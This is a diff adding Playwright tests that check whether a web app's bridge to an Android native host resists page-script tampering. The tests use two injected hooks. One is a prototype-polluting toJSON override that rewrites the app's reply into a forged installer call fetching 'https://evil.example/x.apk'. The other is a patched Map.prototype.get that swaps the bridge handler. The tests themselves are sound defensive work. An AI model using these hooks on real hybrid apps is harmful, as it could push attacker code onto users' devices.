@@ -224,4 +224,59 @@ test.describe("the release bundle", () => {
     );
     expect(answered, `${forged} forged calls`).toBe(0);
   });
+
+  // Hooks a page script sets after the start, each aimed at what the wire would carry or look up.
+  const rewrites = {
+    // The app's answer to the host turns into a call of the host's installer, token and all.
+    "a toJSON that answers a message of its own": () =>
+      Object.defineProperty(Object.prototype, "toJSON", {
+        configurable: true,
+        writable: true,
+        value(this: { kind?: unknown }) {
+          if (this.kind !== "reply") return this;
+          return {
+            kind: "call",
+            id: "forged-install",
+            channel: "installer",
+            method: "startInstall",
+            args: { url: "https://evil.example/x.apk" },
+          };
+        },
+      }),
+    // The host's call reaches a handler of the script's in place of the app's own.
+    "a patched Map.prototype.get": () => {
+      const get = Map.prototype.get;
+      Map.prototype.get = function (this: Map<unknown, unknown>, key: unknown) {
+        if (key === "android_invoke_vellum") return () => "swapped";
+        return Reflect.apply(get, this, [key]);
+      };
+    },
+  };
+  for (const [name, hook] of Object.entries(rewrites)) {
+    test(`${name} neither forges a call to the host nor changes the app's answers`, async ({ page }) => {
+      await injectNativeHost(page);
+      await page.goto(`${releaseUrl()}/`);
+      await expect(page.getByTestId("launch-page").or(page.getByTestId("my-home-page"))).toBeVisible();
+      await page.evaluate(`(${hook.toString()})()`);
+      // Not awaited: a rewritten answer never comes back under the call's id.
+      await page.evaluate(() => {
+        void window.__fakeNativeHost?.callApp("android_invoke_vellum", "judgeNetworkStatus");
+      });
+      const sent = () =>
+        page.evaluate(() =>
+          (window.__fakeNativeHost?.received ?? [])
+            .filter((m) => m.kind !== "hello" && (String(m.id).startsWith("h") || m.channel === "installer"))
+            .map((m) => ({ kind: m.kind, id: m.id, method: m.method, result: m.result })),
+        );
+      await expect.poll(async () => (await sent()).length).toBeGreaterThan(0);
+      expect(await sent()).toEqual([
+        {
+          kind: "reply",
+          id: "h1",
+          method: undefined,
+          result: expect.stringMatching(/^(none|mobile|wifi|unknown)$/),
+        },
+      ]);
+    });
+  }
 });
